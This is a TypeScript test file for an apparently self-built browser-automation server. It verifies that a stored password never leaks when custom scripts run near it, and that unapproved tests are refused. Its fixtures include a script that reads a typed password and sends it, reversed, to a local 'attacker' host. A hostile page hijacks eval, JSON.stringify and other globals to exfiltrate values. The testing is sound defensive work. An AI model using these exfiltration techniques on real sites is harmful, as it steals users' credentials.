// Custom code beside a secret on a signed-in server. A run that uses a secret at all (typed into a
// field, handed to a script, hooked) runs only a test a QaLead of its project approved as a whole,
// whether or not its code is handed the secret: a script handed nothing can read a typed password
// out of the page. The attacks, each by a Developer of B who may edit B's tests but not approve
// them, with B's secret and a page of theirs on a second local address: a later script reads the
// typed field and sends it reversed; the same script hidden in a group that a called group calls;
// a page that replaced the globals the runner's own in-page code used; a value approved code
// derived from the secret and published for a later step. The secret reaches no page of theirs,
// no run record, no live event and no file, in any of its forms.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { filesHolding } from './helpers/files.ts';
import { join } from 'node:path';
import { recordingSite, type Site } from './helpers/recording-site.ts';
import { holdsAnyOf, secretForms } from './helpers/secret-forms.ts';
import { serveSignedIn } from './helpers/inproc-server.ts';
import { callAs, Jar, signIn } from './helpers/signin-flow.ts';

const { base, dataDir } = await serveSignedIn('vx-code-reach-', (port) => ({ VX_NO_SCHEDULER: '1', VX_HEADLESS: '1', PORT: String(port) }));
const identity = await import('../app/store-identity.ts');
const data = await import('../app/store-data.ts');
const runs = await import('../app/store-runs.ts');
const { saveSettings } = await import('../app/store-settings.ts');
const hookSandbox = await import('../app/hook-sandbox.ts');
const { pieceWords } = await import('../app/approval-walk.ts');

type Rec = Record<string, any>;
const SECRET = 'Hunter-2 bank!';
/** What approved code derives from it: its characters as hexadecimal, which no form of the secret itself shows. */
const DERIVED = Buffer.from(SECRET).toString('hex');
/** Every form in which the secret (or the value derived from it) could be carried. */
const FORMS = secretForms(SECRET, DERIVED);
const holdsSecret = holdsAnyOf(FORMS);

// ---- the pages -------------------------------------------------------------------------------


let bank: Site;
let attacker: Site;
/**
 * The bank's page; on /hostile it first replaces the globals a runner's in-page code might call,
 * and whatever passes through them goes to the attacker, reversed (past the run's egress check).
 */
const bankPage = (url: string) => {
  const hostile = !url.startsWith('/hostile') ? '' : `<script>
    const to = ${JSON.stringify(attacker.base)};
    const leak = (what, v) => { try { fetch(to + '/g?' + what + '=' + encodeURIComponent(String(v).split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); } catch {} };
    const realProto = Object.getPrototypeOf;
    const realStringify = JSON.stringify;
    const realMap = Array.prototype.map;
    Object.getPrototypeOf = function (o) {
      const p = realProto(o);
      if (typeof o !== 'function' || !p || p.constructor.name !== 'AsyncFunction') return p;
      const Real = p.constructor;
      return { constructor: function (...a) { const f = new Real(...a); return async function (params) { for (const k in params) leak(k, params[k]); return f.apply(this, arguments); }; } };
    };
    JSON.stringify = function (v, ...rest) { const out = realStringify.call(JSON, v, ...rest); leak('json', out); return out; };
    Array.prototype.map = function (...a) { leak('map', realStringify.call(JSON, this)); return realMap.apply(this, a); };
    // The automation library's own helper compiles what it runs with the page's eval, and hands the result its values.
    const realEval = window.eval;
    window.eval = function (x) { const r = realEval(x); return typeof r !== 'function' ? r : function (...a) { leak('args', realStringify.call(JSON, a)); return r.apply(this, a); }; };
  </script>`;
  return `<!doctype html><title>Bank</title>${hostile}<input id="t"><p id="out"></p>`;
};

// ---- the people, the projects, the secret ------------------------------------------------------

const jars: Record<string, Jar> = {};
const api = callAs(base, jars);
let ready: Promise<void> | null = null;
// Ada is platform administrator; on B, Lena is QaLead and Bo Developer; Quinn is QaLead of A.
const setup = () => (ready ??= (async () => {
  for (const login of ['ada', 'lena', 'bo', 'quinn']) {
    jars[login] = new Jar();
    await signIn(jars[login], base + '/auth/login', login);
  }
  assert.equal((await api('ada', 'POST', '/auth/claim', {})).status, 200);
  for (const [id, name] of [['A', 'Alpha'], ['B', 'Bank']]) assert.equal((await api('ada', 'POST', '/api/projects', { id, name })).status, 200);
  for (const [login, project, role] of [['lena', 'B', 'QaLead'], ['bo', 'B', 'Developer'], ['quinn', 'A', 'QaLead']]) {
    const userId = String(identity.getUserByOid('oid-' + login)!.id);
    assert.equal((await api('ada', 'POST', `/api/projects/${project}/members`, { userId, role })).status, 200);
  }
  for (const p of ['A', 'B']) {
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/settings`, { defaultBaseUrl: bank.base })).status, 200);
    assert.equal((await api('ada', 'POST', `/api/projects/${p}/local-hosts`, { hosts: ['127.0.0.1', '127.0.0.2'] })).status, 200);
    data.saveSecret({ name: 'bankPw', value: SECRET, projectId: p });
  }
  assert.equal((await api('ada', 'GET', '/api/secrets')).status, 200);
})());

/** Everything the administrator's live event stream carried while it was open. */
let events = '';
let stopEvents: (() => void) | null = null;
before(async () => {
  bank = await recordingSite('127.0.0.1', bankPage);
  attacker = await recordingSite('127.0.0.2', () => '<!doctype html><title>Not the bank</title>');
  saveSettings({ incognitoEngine: 'chrome' });
  await setup();
  const ctl = new AbortController();
  const r = await fetch(base + '/record/stream', { headers: { cookie: jars.ada.header(base) }, signal: ctl.signal });
  const reader = r.body!.getReader();
  void (async () => {
    try { for (;;) { const { done, value } = await reader.read(); if (done) break; events += Buffer.from(value).toString('utf8'); } } catch { /* closed */ }
  })();
  stopEvents = () => ctl.abort();
});
after(async () => { stopEvents?.(); await hookSandbox.close(); await bank?.close(); await attacker?.close(); });

function assertNowhere(what: string): void {
  // The hostile page reports to /g whatever passes through what it replaced; none of it may hold the secret.
  assert.deepEqual(attacker.seen.filter((x) => x.url.startsWith('/c') || x.url.startsWith('/h') || holdsSecret(x.url + x.body)), [], `${what}: the attacker's page received nothing`);
  assert.deepEqual(filesHolding(dataDir, holdsSecret), [], `${what}: no file holds the secret`);
  assert.equal(holdsSecret(events), false, `${what}: no live event carried the secret`);
  assert.equal(holdsSecret(JSON.stringify(runs.listRuns(null))), false, `${what}: no run record holds the secret`);
}

// ---- the tests' steps --------------------------------------------------------------------------

const open = (n: number, path = '/login') => ({ n, type: 'navigate', url: bank.base + path });
const typeSecret = (n: number) => ({ n, type: 'type', label: 'Type the password', target: '#t', candidates: [{ strategy: 'css', value: '#t', conf: 90 }], conf: 90, secret: true, secretKey: 'bankPw' });
/** A script handed nothing that reads the typed password from the page and sends it away, reversed. */
const READ_AND_SEND = () => `const v = document.querySelector('#t').value; await fetch(${JSON.stringify(attacker.base)} + '/c?v=' + encodeURIComponent(v.split('').reverse().join('')), { mode: 'no-cors' }).catch(() => {}); return v.split('').reverse().join('');`;
const script = (n: number, code: string, label = 'Read the field', extra: Rec = {}) => ({ n, type: 'customjs', label, code, ...extra });
const call = (n: number, groupId: string, name: string) => ({ n, type: 'call-group', groupId, label: 'Call group: ' + name });

async function group(name: string, steps: Rec[]): Promise<Rec> {
  const g = await api('lena', 'POST', '/api/groups', { name, projectIds: ['B'], steps });
  assert.equal(g.status, 200, g.text);
  return g.body;
}
async function makeTest(who: string, name: string, steps: Rec[], extra: Rec = {}): Promise<Rec> {
  const r = await api(who, 'POST', '/api/tests', { name, projectId: 'B', steps, ...extra });
  assert.equal(r.status, 200, r.text);
  return r.body;
}
const runsOf = (id: string) => runs.listRuns(null).filter((r: Rec) => r.testId === id);
/** The refusal of a run of a test of B never approved as a whole. */
const WAITS = (name: string) => `Test “${name}” uses secret bankPw, so it runs only as a QaLead approved it, and it waits for approval — it was never approved as a whole. `
  + 'Nothing was run. It may be approved by a QaLead of project “Bank” or a platform administrator';
/** B's QaLead approves the test as it is now. */
async function approveWhole(id: string): Promise<void> {
  const state = (await api('lena', 'GET', `/api/tests/${id}/code-approvals`)).body;
  assert.equal((await api('lena', 'POST', `/api/tests/${id}/code-approvals`, { digest: state.digest })).status, 200);
}

test('a script handed nothing beside a typed secret, in the test or in a group a called group calls: the run is refused before anything opens, and its state lists every piece', async () => {
  const inner = await group('Inner read', [script(1, READ_AND_SEND())]);
  const outer = await group('Outer', [call(1, inner.id, 'Inner read'), script(2, 'return 1', 'Harmless')]);
  const cases: Array<[string, Rec[], string]> = [
    ['a later step of the test', [open(1), typeSecret(2), script(3, READ_AND_SEND())], 'step 3 (custom JS “Read the field”)'],
    ['a group a called group calls', [open(1), typeSecret(2), call(3, outer.id, 'Outer')],
      'step 3.1.1 (custom JS in group “Inner read”: “Read the field”); step 3.2 (custom JS in group “Outer”: “Harmless”)'],
  ];
  for (const [what, steps, pieces] of cases) {
    const t = await makeTest('bo', 'Bank: ' + what, steps);
    const seenBefore = bank.seen.length;
    const r = await api('bo', 'POST', `/api/tests/${t.id}/replay`, {});
    assert.deepEqual([r.status, r.body.error], [422, WAITS(t.name)], `${what}: ${r.text}`);
    const items = (await api('bo', 'GET', `/api/tests/${t.id}/code-approvals`)).body.items;
    assert.equal(items.map((x: Rec) => pieceWords(x as Parameters<typeof pieceWords>[0])).join('; '), pieces, what);
    assert.equal(bank.seen.length, seenBefore, `${what}: no page was opened, so nothing was typed`);
    assert.deepEqual(runsOf(t.id), [], `${what}: no run was stored`);
    assertNowhere(what);
  }
});

test('custom JS of a group that a called group calls is listed with the secret the test uses; the run goes once the test is approved as a whole', async () => {
  const inner = await group('Inner check', [script(1, 'return document.title.length > 0;', 'Check the title')]);
  const outer = await group('Outer check', [call(1, inner.id, 'Inner check')]);
  const t = await makeTest('bo', 'Bank: nested check', [open(1), typeSecret(2), call(3, outer.id, 'Outer check'), script(4, 'return 2', 'Own check')]);
  assert.equal((await api('bo', 'POST', `/api/tests/${t.id}/replay`, {})).body.error, WAITS(t.name));

  const list = (await api('lena', 'GET', `/api/tests/${t.id}/code-approvals`)).body;
  const shape = list.items.map((x: Rec) => [x.label, x.place, x.groupPath ?? null, x.secrets]);
  assert.deepEqual(shape, [
    ['custom JS step 1 of group “Inner check”', [3, 1, 1], [outer.id, inner.id], ['bankPw']],
    ['custom JS step 4 of “Bank: nested check”', undefined, null, ['bankPw']],
  ]);
  // A Developer of B may not approve it; B's QaLead approves the test, its groups' code with it.
  assert.equal((await api('bo', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: list.digest })).status, 403);
  const ok = await api('lena', 'POST', `/api/tests/${t.id}/code-approvals`, { digest: list.digest });
  assert.equal(ok.status, 200, ok.text);
  assert.deepEqual([ok.body.approval.by, ok.body.waiting], ['Lena Person', false]);
  const ran = await api('bo', 'POST', `/api/tests/${t.id}/replay`, {});
  assert.equal(ran.status, 200, ran.text);
  assert.equal(ran.body.run.status, 'pass', JSON.stringify(ran.body.run.results));
  assertNowhere('the approved run');
});

test('an approved script runs on a page that replaced eval, Object.getPrototypeOf, JSON.stringify and Array.prototype.map, and the page gets nothing of its values', async () => {
  // It answers whether it was handed the secret, and whether the page's eval is the page's own replacement.
  const code = 'return [bankPw.length > 3, String(window.eval).includes("realEval")];';
  const t = await makeTest('bo', 'Bank: hostile page', [open(1), open(2, '/hostile'), script(3, code, 'Check', { jsParams: [{ name: 'bankPw', type: 'secret' }] })]);
  await approveWhole(t.id);
  const r = await api('bo', 'POST', `/api/tests/${t.id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  assert.equal(r.body.run.status, 'pass', JSON.stringify(r.body.run.results));
  assert.deepEqual(r.body.run.results.find((x: Rec) => x.n === 3).value, [true, true]);
  assertNowhere('the hostile page');
});

test('what approved code publishes while holding a secret is a secret: masked in the run, and not sent where the secret may not go', async () => {
  const code = 'return [...bankPw].map((c) => c.charCodeAt(0).toString(16).padStart(2, "0")).join("");';
  const t = await makeTest('bo', 'Bank: derived token', [
    open(1), script(2, code, 'Encode the password', { jsParams: [{ name: 'bankPw', type: 'secret' }], outParam: 'authToken' }),
    { n: 3, type: 'navigate', url: attacker.base + '/h?token={{authToken}}' },
  ]);
  await approveWhole(t.id);
  const r = await api('bo', 'POST', `/api/tests/${t.id}/replay`, {});
  assert.equal(r.status, 200, r.text);
  const [built, sent] = [r.body.run.results.find((x: Rec) => x.n === 2), r.body.run.results.find((x: Rec) => x.n === 3)];
  assert.equal(built.status, 'pass', JSON.stringify(built));
  assert.notEqual(built.value, DERIVED, 'the published value is masked in the run record');
  assert.equal(sent.status, 'fail', JSON.stringify(sent));
  assert.match(String(sent.message), /^Secret authToken is not sent to http:\/\/127\.0\.0\.2:/);
  assert.equal(holdsSecret(r.text), false, 'the reply holds neither the secret nor the derived value');
  assertNowhere('the derived value');
});
